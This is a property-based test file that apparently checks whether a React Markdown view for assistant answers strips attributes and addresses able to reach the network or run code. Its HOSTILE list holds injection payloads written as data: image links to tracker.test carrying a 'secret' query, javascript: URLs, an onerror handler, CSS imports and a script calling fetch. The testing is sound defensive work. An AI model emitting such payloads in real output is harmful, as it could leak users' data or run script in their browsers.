// What an answer draws from generated hostile text carries no attribute or address that could
// reach the network or run code.
import { cleanup, render } from "@testing-library/react";
import fc from "fast-check";
import { afterEach, describe, expect, it } from "vitest";
import { cleanAssistantText } from "./clean-text";
import { MarkdownView } from "./markdown-view";
import { FRAGMENTS } from "./pipeline-generators";

afterEach(cleanup);

// ---- nothing drawn reaches the network or runs ----

/** Attributes a drawn answer may carry; the icons' own drawing attributes are among them. */
const ALLOWED_ATTRIBUTES = new Set([
  "class",
  "style",
  "title",
  "type",
  "alt",
  "src",
  "role",
  "tabindex",
  "referrerpolicy",
  "aria-hidden",
  "aria-live",
  "data-lang",
  "data-overflow",
  // A code block's Copy button and its highlighting mark carry the view's own texts.
  "aria-label",
  "data-highlighted",
  "xmlns",
  "width",
  "height",
  "viewbox",
  "fill",
  "stroke",
  "stroke-width",
  "stroke-linecap",
  "stroke-linejoin",
  "d",
  "x",
  "y",
  "x1",
  "x2",
  "y1",
  "y2",
  "cx",
  "cy",
  "r",
  "rx",
  "ry",
  "points",
]);
const RASTER_DATA = /^data:image\/(?:png|jpeg|jpg|gif|webp)[;,]/i;

function offendingAttributes(root: Element): string[] {
  const found: string[] = [];
  for (const element of [root, ...root.querySelectorAll("*")]) {
    for (const { name, value } of [...element.attributes]) {
      const what = `<${element.tagName.toLowerCase()} ${name}="${value.slice(0, 60)}">`;
      // Only an address or a style can make the page fetch; every other allowed attribute is
      // inert text, and the language mark is kept to a plain word so that selectors stay simple.
      if (!ALLOWED_ATTRIBUTES.has(name.toLowerCase())) found.push(what);
      else if (name === "src" && !RASTER_DATA.test(value)) found.push(what);
      else if (name === "style" && !/^width: [\d.]+%;?$/.test(value)) found.push(what);
      else if (name === "data-lang" && !/^[\w+#.-]+$/.test(value)) found.push(what);
    }
  }
  return found;
}

const HOSTILE = [
  "![x](https://tracker.test/a.png?q=secret)",
  "![x](http://tracker.test/a.png)",
  "![x](//tracker.test/a.png)",
  "![x](javascript:alert(1))",
  "![x](data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=)",
  "![x](data:image/png;base64,iVBORw0KGgo=)",
  '<img src="https://tracker.test/i" onerror="alert(1)">',
  '<a href="https://tracker.test">x</a>',
  "[link](https://tracker.test)",
  '<div style="background:url(https://tracker.test)">',
  "<style>@import url(https://tracker.test/s.css)</style>",
  "<script>fetch('https://tracker.test')</script>",
  "| ![c](https://tracker.test/c.png) | **b** |\n",
  "- ![i](https://tracker.test/i.png)\n",
  "# ![h](https://tracker.test/h.png)\n",
  '\n```js\n<img src="https://tracker.test">\n```\n',
  "\n\n",
  "\n",
];

describe("what the answer draws", () => {
  it("carries no attribute or address outside the allowed set, whatever the text", () => {
    const text = fc
      .array(fc.oneof(fc.constantFrom(...HOSTILE), fc.constantFrom(...FRAGMENTS), fc.string({ maxLength: 6 })), { maxLength: 25 })
      .map((parts) => parts.join(""));
    fc.assert(
      fc.property(text, (answer) => {
        const { container, unmount } = render(<MarkdownView content={cleanAssistantText(answer)} />);
        try {
          expect(offendingAttributes(container)).toEqual([]);
        } finally {
          unmount();
        }
      }),
      { numRuns: 300 },
    );
  });
});
